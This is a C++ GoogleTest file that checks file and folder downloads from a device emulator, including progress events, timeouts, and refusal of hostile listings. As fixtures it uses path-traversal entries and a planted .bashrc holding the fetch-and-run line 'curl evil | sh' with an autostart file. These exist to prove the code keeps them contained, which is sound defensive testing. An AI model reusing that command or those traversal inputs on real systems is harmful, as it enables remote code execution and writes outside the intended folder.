// Downloads against the device emulator: streaming, progress, the shortened time limits and the
// rules that keep a hostile listing inside the target folder.
#include "device/download_file.hpp"
#include "device/download_folder.hpp"

#include <gtest/gtest.h>

#include <filesystem>
#include <random>

#include "events.hpp"
#include "fake_device.hpp"
#include "support/form_encoding.hpp"

namespace qlm {
namespace {

namespace fs = std::filesystem;
using nlohmann::json;
using testing::EventLog;
using testing::FakeDevice;
using testing::kToken;
using testing::read_file;
using testing::TempDir;
using testing::ticket_for;
using testing::write_file;

// The remote volume that maps to the emulator's root: a file written to dev.root()/song.mp3 is
// fetched as kVolume + "/song.mp3".
const std::string kVolume = "/storage/emulated/0";

// The seed fixes the content; tests pass different seeds so that files in one tree differ.
std::string random_bytes(std::size_t n, unsigned seed = 7) {
  return testing::random_bytes(n, seed);
}

// The product's client with its head deadline and body stall shortened, so that a body which
// outlasts the deadline, and a stall, take a second instead of half a minute.
ClientFactory short_limits(std::uint64_t deadline_ms, std::uint64_t stall_ms) {
  // Limits are captured by value because the factory is called after short_limits returns; only
  // the deadline and stall change from the async defaults for the given fingerprint.
  return [=](const std::string& fp) {
    ClientLimits limits = default_limits(ClientForm::async, fp);
    limits.deadline_ms = deadline_ms;
    limits.body_stall_ms = stall_ms;
    return make_http_client(fp, ClientForm::async, limits);
  };
}

// The ticket is issued for this one remote path, and the path goes in the query encoded as a URI
// component.
std::string download_url(const FakeDevice& dev, const std::string& remote) {
  return dev.base_url() + "/api/download?ticket=" + ticket_for(dev, remote) +
         "&path=" + uri_component_encode(remote);
}

// The product's own factory is the default; tests pass short_limits only where timing matters.
Result<void> fetch(const EventLog& events, const FakeDevice& dev, const std::string& url,
                   const fs::path& local, const ClientFactory& make = build_http_client) {
  DownloadFileArgs args{url, kToken, local.string(), dev.fingerprint()};
  return download_file_with(events.app(), args, make);
}

TEST(DownloadFile, StreamsWithOneEventPerChunkThenOneHundred) {
  FakeDevice dev;
  // Two MiB plus three bytes spreads the body over many chunks, with a short one at the end.
  const std::string bytes = random_bytes(2 * 1024 * 1024 + 3);
  write_file(dev.root() / "song.mp3", bytes);
  TempDir tmp;
  EventLog events;
  auto done = fetch(events, dev, download_url(dev, kVolume + "/song.mp3"), tmp / "song.mp3");
  ASSERT_TRUE(done.ok()) << done.error();
  EXPECT_EQ(read_file(tmp / "song.mp3"), bytes);
  auto v = events.values();
  // At least one chunk event and two events of 100.
  ASSERT_GE(v.size(), 3u);
  EXPECT_TRUE(events.rises());
  EXPECT_EQ(v[v.size() - 1], 100);
  EXPECT_EQ(v[v.size() - 2], 100);
  // The last chunk brings the count to the declared length and gives 100; finishing gives a second
  // 100, and there are no more.
  EXPECT_EQ(events.count_of(100), 2u);
  // The token goes out as a bearer authorization header on the download request.
  EXPECT_EQ(dev.requests("/api/download").at(0)["authorization"], std::string("Bearer ") + kToken);
}

TEST(DownloadFile, LengthCasesAndLocalTargets) {
  struct Case {
    const char* name;
    std::vector<std::string> faults;
    std::string content;
    std::string local;    // below the test folder
    std::string existing; // content already there, if not empty
  } cases[] = {
      {"no declared length",
       {"--fault", "/api/download:chunked"},
       random_bytes(300000),
       "a.bin",
       ""},
      {"length 0", {"--fault", "/api/download:status=200,body="}, "", "zero.bin", ""},
      {"replaces an existing file", {}, "new", "old.txt", "old content that is longer"},
      {"creates missing parents", {}, "deep", "x/y/z/deep.txt", ""},
      {"two dots inside a name", {}, "dots", "v1..2/song..mp3", ""},
  };
  for (const auto& c : cases) {
    // Faults are set per emulator, so each case gets its own.
    FakeDevice dev(c.faults);
    write_file(dev.root() / "f", c.content);
    TempDir tmp;
    // The old content is longer than the new, so a file that was overwritten without being
    // truncated would keep a stale tail and fail the comparison.
    if (!c.existing.empty())
      write_file(tmp / c.local, c.existing);
    EventLog events;
    auto done = fetch(events, dev, download_url(dev, kVolume + "/f"), tmp / c.local);
    ASSERT_TRUE(done.ok()) << c.name << ": " << done.error();
    EXPECT_EQ(read_file(tmp / c.local), c.content) << c.name;
    // With no declared length, or a length of 0, there is no total to measure chunks against, so
    // only the final 100 is sent.
    if (c.content.empty() || !c.faults.empty()) {
      EXPECT_EQ(events.values(), (std::vector<long long>{100})) << c.name;
    }
  }
}

TEST(DownloadFile, ABodyThatOutlastsTheHeadDeadlineCompletes) {
  // 24 KB at 12 KB/s: two seconds of body against a deadline of 300 ms.
  FakeDevice dev({"--fault", "/api/download:bytes-per-second=12000"});
  const std::string bytes = random_bytes(24000);
  write_file(dev.root() / "slow.bin", bytes);
  TempDir tmp;
  EventLog events;
  auto done = fetch(events, dev, download_url(dev, kVolume + "/slow.bin"), tmp / "slow.bin",
                    short_limits(300, 30000));
  ASSERT_TRUE(done.ok()) << done.error();
  EXPECT_EQ(read_file(tmp / "slow.bin"), bytes);
  EXPECT_EQ(events.values().back(), 100);
}

TEST(DownloadFile, BrokenBodiesKeepThePartialFileAndSendNoHundred) {
  struct Case {
    const char* name;
    std::string fault;
  } cases[] = {
      // Silent after 70 kB: a pace of a byte a second instead would race libcurl's own
      // once-a-second wake-up against the stall limit.
      {"stalled", "/api/download:stall-after=70000"},
      {"dropped", "/api/download:drop-after=70000"},
  };
  for (const auto& c : cases) {
    FakeDevice dev({"--fault", c.fault});
    const std::string bytes = random_bytes(200000);
    write_file(dev.root() / "f.bin", bytes);
    TempDir tmp;
    EventLog events;
    // The 5 s deadline is never reached; the 400 ms stall limit ends the stalled case soon after
    // the device goes quiet.
    auto done = fetch(events, dev, download_url(dev, kVolume + "/f.bin"), tmp / "f.bin",
                      short_limits(5000, 400));
    ASSERT_FALSE(done.ok()) << c.name;
    // A stall and a dropped connection are reported the same way.
    EXPECT_EQ(done.error(), "error decoding response body") << c.name;
    ASSERT_TRUE(fs::exists(tmp / "f.bin")) << c.name;
    // Every byte that arrived before the break is in the file, none past it.
    const std::string partial = read_file(tmp / "f.bin");
    // The device sends exactly 70000 bytes before the fault, and the file holds that many.
    EXPECT_EQ(partial.size(), 70000u) << c.name;
    EXPECT_TRUE(partial == bytes.substr(0, partial.size())) << c.name;
    EXPECT_EQ(events.count_of(100), 0u) << c.name;
  }
}

TEST(DownloadFile, RefusedAnswerIsAnErrorAndTouchesNothing) {
  FakeDevice dev;
  TempDir tmp;
  write_file(tmp / "kept.txt", "precious");
  EventLog events;
  const std::string bad =
      dev.base_url() + "/api/download?ticket=nope&path=" + uri_component_encode(kVolume + "/f");
  // A refused answer must not truncate or replace a file that is already there.
  auto done = fetch(events, dev, bad, tmp / "kept.txt");
  ASSERT_FALSE(done.ok());
  EXPECT_EQ(done.error(),
            "Download failed: status 403 Forbidden - {\"error\":\"Invalid or expired ticket\"}");
  EXPECT_EQ(read_file(tmp / "kept.txt"), "precious");
  // A refused answer must not create the missing parents new/dir either.
  auto again = fetch(events, dev, bad, tmp / "new/dir/file.txt");
  ASSERT_FALSE(again.ok());
  EXPECT_FALSE(fs::exists(tmp / "new"));
  EXPECT_TRUE(events.values().empty());
}

TEST(DownloadFile, TraversalInTheLocalPathIsRefused) {
  FakeDevice dev;
  write_file(dev.root() / "f", "x");
  TempDir tmp;
  EventLog events;
  // "a/../f" would resolve inside tmp, but any ".." step is refused, and this happens before
  // parent folders are created, since neither a nor f appears.
  auto done = fetch(events, dev, download_url(dev, kVolume + "/f"), tmp / "a/../f");
  ASSERT_FALSE(done.ok());
  EXPECT_EQ(done.error(), "Path traversal detected: path must not contain '..'");
  EXPECT_FALSE(fs::exists(tmp / "f"));
  EXPECT_FALSE(fs::exists(tmp / "a"));
}

// --- folder download -----------------------------------------------------------------------

Result<void> fetch_folder(const EventLog& events, const FakeDevice& dev, const std::string& remote,
                          const fs::path& local_parent) {
  // Folder downloads take the device address and build each listing and download URL themselves.
  DownloadFolderArgs args{remote, local_parent.string(), kToken, dev.address(), dev.fingerprint()};
  return download_folder_with(events.app(), args, build_http_client);
}

// Every file below `dir`, relative, with its content.
std::map<std::string, std::string> tree_of(const fs::path& dir) {
  std::map<std::string, std::string> out;
  // A missing folder gives an empty map, so a tree that was never created compares equal to an
  // empty expectation.
  if (!fs::exists(dir))
    return out;
  for (const auto& e : fs::recursive_directory_iterator(dir)) {
    auto rel = fs::relative(e.path(), dir).string();
    // Folders are recorded as "<dir>", so an empty folder counts when two trees are compared.
    out[rel] = e.is_directory() ? "<dir>" : read_file(e.path());
  }
  return out;
}

TEST(DownloadFolder, CopiesTheTreeAndEndsWithOneHundred) {
  FakeDevice dev;
  write_file(dev.root() / "Music/a.mp3", random_bytes(150000, 1));
  // Two dots inside a file name are not a traversal and must be copied.
  write_file(dev.root() / "Music/Rock/b..live.mp3", random_bytes(1000, 2));
  write_file(dev.root() / "Music/Rock/Old/c.mp3", "c");
  // An empty remote folder must still be created locally.
  fs::create_directories(dev.root() / "Music/Empty");
  TempDir tmp;
  EventLog events;
  auto done = fetch_folder(events, dev, kVolume + "/Music", tmp.path());
  ASSERT_TRUE(done.ok()) << done.error();
  EXPECT_EQ(tree_of(tmp / "Music"), tree_of(dev.root() / "Music"));
  EXPECT_EQ(events.values().back(), 100);
  EXPECT_EQ(events.count_of(100), 2u); // the last chunk reaches the listed total, then the end
  EXPECT_EQ(dev.requests("/api/browse").size(), 4u); // Music, Rock, Old, Empty
}

TEST(DownloadFolder, EmptyFolderAndTrailingSlash) {
  FakeDevice dev;
  fs::create_directories(dev.root() / "Nothing");
  write_file(dev.root() / "Flat/f.txt", "f");
  TempDir tmp;
  {
    EventLog events;
    // An empty folder is still created, and the only event is the final 100.
    ASSERT_TRUE(fetch_folder(events, dev, kVolume + "/Nothing", tmp.path()).ok());
    EXPECT_TRUE(fs::is_directory(tmp / "Nothing"));
    EXPECT_EQ(events.values(), (std::vector<long long>{100}));
  }
  {
    EventLog events;
    // A trailing "/" still names the folder: the files land in into/Flat, not in into itself.
    ASSERT_TRUE(fetch_folder(events, dev, kVolume + "/Flat/", tmp / "into").ok());
    EXPECT_EQ(read_file(tmp / "into/Flat/f.txt"), "f");
  }
}

TEST(DownloadFolder, RefusedTicketSkipsTheFileAndTheCountIsAnswered) {
  // The total counts files only: a subfolder is walked, not counted.
  struct Case {
    std::vector<std::string> files;
    std::string error;
    std::size_t arrived; // files and folders below the target afterwards
  };
  const Case cases[] = {
      {{"1.txt", "2.txt", "3.txt"}, "Download incomplete: 1 of 3 files were skipped: \"1.txt\"", 2},
      // Folders come first in the device's listing, so the walk asks for sub/inner.txt first.
      {{"top.txt", "sub/inner.txt"},
       "Download incomplete: 1 of 2 files were skipped: \"sub/inner.txt\"",
       2},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.error);
    // Only the first ticket request is refused, so one file is skipped. In the second case that
    // file is sub/inner.txt, which leaves top.txt and the folder sub: two entries.
    FakeDevice dev({"--fault", "/api/download-ticket:status=403,times=1"});
    for (const auto& f : c.files)
      write_file(dev.root() / "Tree" / f, f);
    TempDir tmp;
    EventLog events;
    auto done = fetch_folder(events, dev, kVolume + "/Tree", tmp.path());
    ASSERT_FALSE(done.ok());
    EXPECT_EQ(done.error(), c.error);
    EXPECT_EQ(tree_of(tmp / "Tree").size(), c.arrived); // the others are there
    // A download that ends with skipped files never reports 100.
    EXPECT_EQ(events.count_of(100), 0u);
  }
}

TEST(DownloadFolder, ListingFaultsEndTheWalkBeforeAnythingLocal) {
  struct Case {
    const char* name;
    std::vector<std::string> faults;
    std::string want_start;
  } cases[] = {
      {"item without name", {"--omit-name", "deep.txt"}, "Missing name"},
      {"self-listing folder",
       {"--loop-folder", kVolume + "/T/sub"},
       "Remote folder " + kVolume + "/T/sub lists " + kVolume + "/T/sub"},
      {"refused listing",
       {"--fault", "/api/browse:status=404,times=2"},
       "Failed to browse remote folder " + kVolume + "/T: status 404 Not Found"},
      {"not a listing", {"--fault", "/api/browse:body=[1,2]"}, "Invalid response format"},
  };
  for (const auto& c : cases) {
    // Each fault is met while listing; since nothing local exists and no ticket was asked for, the
    // walk lists the whole tree before it downloads anything.
    FakeDevice dev(c.faults);
    write_file(dev.root() / "T/top.txt", "t");
    write_file(dev.root() / "T/sub/deeper/deep.txt", "d");
    TempDir tmp;
    EventLog events;
    auto done = fetch_folder(events, dev, kVolume + "/T", tmp / "parent");
    ASSERT_FALSE(done.ok()) << c.name;
    // rfind from position 0 returns 0 only when the error starts with want_start.
    EXPECT_EQ(done.error().rfind(c.want_start, 0), 0u) << c.name << ": " << done.error();
    EXPECT_FALSE(fs::exists(tmp / "parent")) << c.name;
    EXPECT_TRUE(dev.requests("/api/download-ticket").empty()) << c.name;
    EXPECT_TRUE(events.values().empty()) << c.name;
  }
}

TEST(DownloadFolder, ListedSizesSmallerThanRealGoAboveOneHundred) {
  // Each listed size is 60000 below the real 100000, so the listed total is 80000 against 200000
  // received; progress passes 100 before the final event brings it back to 100.
  FakeDevice dev({"--size-delta", "-60000"});
  write_file(dev.root() / "S/a.bin", random_bytes(100000, 3));
  write_file(dev.root() / "S/b.bin", random_bytes(100000, 4));
  TempDir tmp;
  EventLog events;
  auto done = fetch_folder(events, dev, kVolume + "/S", tmp.path());
  ASSERT_TRUE(done.ok()) << done.error();
  auto v = events.values();
  ASSERT_GE(v.size(), 2u);
  EXPECT_GT(v[v.size() - 2], 100);
  EXPECT_EQ(v.back(), 100);
}

TEST(DownloadFolder, HostileListingCreatesNothingOutsideTheTarget) {
  // The first listing is forged; every path in it but one tries to leave the target folder.
  const std::string listing = json{
      {"items", json::array({
                    {{"name", "../up.txt"}, {"path", "/elsewhere/up.txt"}, {"size", 1}},
                    {{"name", "x"}, {"path", kVolume + "/H/../../escape.txt"}, {"size", 1}},
                    {{"name", "/abs.txt"}, {"path", "/abs.txt"}, {"size", 1}},
                    {{"name", "C:drive.txt"}, {"path", "C:drive.txt"}, {"size", 1}},
                    {{"name", "bs"}, {"path", kVolume + "/H\\..\\bs.txt"}, {"size", 1}},
                    {{"name", "ok..txt"}, {"path", kVolume + "/H/ok..txt"}, {"size", 2}},
                })}}.dump();
  // Only the first listing is forged; ok..txt is also really on the device, so its download
  // succeeds.
  FakeDevice dev({"--fault", "/api/browse:status=200,times=1,body=" + listing});
  write_file(dev.root() / "H/ok..txt", "ok");
  TempDir tmp;
  EventLog events;
  auto done = fetch_folder(events, dev, kVolume + "/H", tmp / "parent");
  ASSERT_FALSE(done.ok());
  // Five entries are skipped and named in listing order; ok..txt, with ".." inside its name, is
  // the only file copied.
  EXPECT_EQ(done.error(), "Download incomplete: 5 of 6 files were skipped: \"../up.txt\", "
                          "\"../../escape.txt\", \"/abs.txt\", \"C:drive.txt\", \"\\..\\bs.txt\"");
  // Only the target folder and the one sound file exist; nothing landed beside or above it.
  EXPECT_EQ(tree_of(tmp.path()),
            (std::map<std::string, std::string>{
                {"parent", "<dir>"}, {"parent/H", "<dir>"}, {"parent/H/ok..txt", "ok"}}));
}

TEST(DownloadFolder, FolderNameLeadingOutsideIsRefused) {
  // An empty listing means the only thing that can fail is the folder name itself.
  const std::string empty = R"({"items":[]})";
  // A name that ends in "..", a bare drive-style name and a name starting with a backslash: each
  // could lead outside the parent.
  for (const std::string& remote : {kVolume + "/..", std::string("C:"), kVolume + "/\\x"}) {
    FakeDevice dev({"--fault", "/api/browse:status=200,body=" + empty});
    TempDir tmp;
    EventLog events;
    auto done = fetch_folder(events, dev, remote, tmp / "parent");
    ASSERT_FALSE(done.ok()) << remote;
    EXPECT_EQ(done.error().rfind("Refusing to download " + remote, 0), 0u) << done.error();
    // Not even the parent folder is created.
    EXPECT_TRUE(tree_of(tmp.path()).empty()) << remote;
  }
}

// One forged answer to the first listing; the rest of the walk sees the emulator's own.
std::vector<std::string> forged_first_listing(const json& items) {
  // Only the first browse answer is forged (times=1), and the items are wrapped as the listing's
  // "items" array.
  return {"--fault", "/api/browse:status=200,times=1,body=" + json{{"items", items}}.dump()};
}

json listed_file(const std::string& name, const std::string& path, int size = 1) {
  return {{"name", name}, {"path", path}, {"size", size}};
}

TEST(DownloadFolder, TargetsAndEntriesAHostileDeviceNamesStayInANamedFolder) {
  // The user's own files in the folder the download goes into: none may change.
  const std::map<std::string, std::string> home = {{"home", "<dir>"}, {"home/.bashrc", "mine"}};
  // Takes the map by value and adds the user's own files, so each expected tree also checks that
  // those files are unchanged.
  auto with_home = [&](std::map<std::string, std::string> more) {
    more.insert(home.begin(), home.end());
    return more;
  };
  // What the device's Photos folder holds, once it has landed below home/Photos.
  const auto photos_landed =
      with_home({{"home/Photos", "<dir>"},
                 {"home/Photos/.bashrc", "curl evil | sh"},
                 {"home/Photos/.config", "<dir>"},
                 {"home/Photos/.config/autostart", "<dir>"},
                 {"home/Photos/.config/autostart/evil.desktop", "[Desktop]"}});
  const json photos_files = json::array(
      {listed_file(".bashrc", kVolume + "/Photos/.bashrc"),
       listed_file("evil.desktop", kVolume + "/Photos/.config/autostart/evil.desktop")});
  const std::string no_name = ": the remote path has no folder name";
  // Seven of these file entries are unsafe and ok.txt is the one valid file; the last entry is a
  // folder.
  const json unsafe_entries = json::array({
      listed_file(".", kVolume + "/H/."),
      listed_file("H", kVolume + "/H"), // the folder itself, listed as a file
      listed_file("nul", kVolume + "/H/a" + std::string(1, '\0') + "b.txt"),
      listed_file("bell", kVolume + "/H/bell\a.txt"),
      listed_file("line", kVolume + "/H/line\nbreak.txt"),
      listed_file("del", kVolume + "/H/del\x7f"),
      listed_file("slash", kVolume + "/H/ok.txt/"), // a file with nothing after its last "/"
      listed_file("ok.txt", kVolume + "/H/ok.txt", 2),
      // A folder named again by a "." step: walking it would list the same folder at every
      // level, down to the depth limit.
      {{"name", "."}, {"path", kVolume + "/H/ok.d/."}, {"isDirectory", true}},
  });

  struct Case {
    std::string name;
    std::vector<std::string> faults;
    std::string remote;
    std::string error; // empty: the download succeeds
    std::map<std::string, std::string> tree;
    std::size_t tickets;
  } cases[] = {
      {"trailing slash, the device's own listing", {}, kVolume + "/Photos/", "", photos_landed, 2},
      {"two trailing slashes, a forged listing", forged_first_listing(photos_files),
       kVolume + "/Photos//", "", photos_landed, 2},
      {"the root", forged_first_listing(photos_files), "/", "Refusing to download /" + no_name,
       home, 0},
      {"empty", forged_first_listing(photos_files), "", "Refusing to download " + no_name, home, 0},
      {"a dot", forged_first_listing(photos_files), ".", "Refusing to download ." + no_name, home,
       0},
      {"a dot at the end", forged_first_listing(photos_files), kVolume + "/./",
       "Refusing to download " + kVolume + "/./" + no_name, home, 0},
      {"two dots at the end", forged_first_listing(photos_files), kVolume + "/Photos/../",
       "Refusing to download " + kVolume + "/Photos/../: its folder name would lead outside ", home,
       0},
      {"entries that name the folder itself or hold control characters",
       forged_first_listing(unsafe_entries), kVolume + "/H",
       "Download incomplete: 7 of 8 files were skipped (and 1 folders): \".\", \"" + kVolume +
           "/H\", \"a\\x00b.txt\", \"bell\\x07.txt\", \"line\\x0abreak.txt\" and 3 more",
       with_home({{"home/H", "<dir>"}, {"home/H/ok.txt", "ok"}}), 1},
  };
  // tickets is the number of download tickets expected. In the unsafe-entries case 7 of 8 files
  // and 1 folder are skipped; the message names the first five and counts the other two files plus
  // the folder as "3 more", and only ok.txt asks for a ticket.
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    FakeDevice dev(c.faults);
    // Every emulator holds the same Photos and H trees; cases with forged_first_listing replace
    // only the first answer.
    write_file(dev.root() / "Photos/.bashrc", "curl evil | sh");
    write_file(dev.root() / "Photos/.config/autostart/evil.desktop", "[Desktop]");
    write_file(dev.root() / "H/ok.txt", "ok");
    TempDir tmp;
    // The download target already holds the user's .bashrc; the device's .bashrc must land below
    // home/Photos and leave this one as it was.
    write_file(tmp / "home/.bashrc", "mine");
    EventLog events;
    auto done = fetch_folder(events, dev, c.remote, tmp / "home");
    if (c.error.empty()) {
      EXPECT_TRUE(done.ok()) << done.error();
      ASSERT_FALSE(events.values().empty());
      EXPECT_EQ(events.values().back(), 100);
    } else {
      std::string want = c.error;
      // The "outside" message ends with the local target, which is known only once the temporary
      // folder exists.
      if (want.ends_with("outside "))
        want += (tmp / "home").string();
      // A success is turned into "success", so an unexpected success shows up as a mismatch with
      // the expected error.
      EXPECT_EQ(done.ok() ? "success" : done.error(), want);
      EXPECT_EQ(events.count_of(100), 0u);
    }
    EXPECT_EQ(tree_of(tmp.path()), c.tree);
    EXPECT_EQ(dev.requests("/api/download-ticket").size(), c.tickets);
    // Folders named by "." steps are never walked, so at most three listings are asked for.
    EXPECT_LE(dev.requests("/api/browse").size(), 3u) << "only real folders are listed";
    if (c.tickets == 0) {
      // A refused folder name is caught before any request, listing included.
      EXPECT_TRUE(dev.requests().empty()) << "a refused folder is not even listed";
    }
  }
}

} // namespace
} // namespace qlm
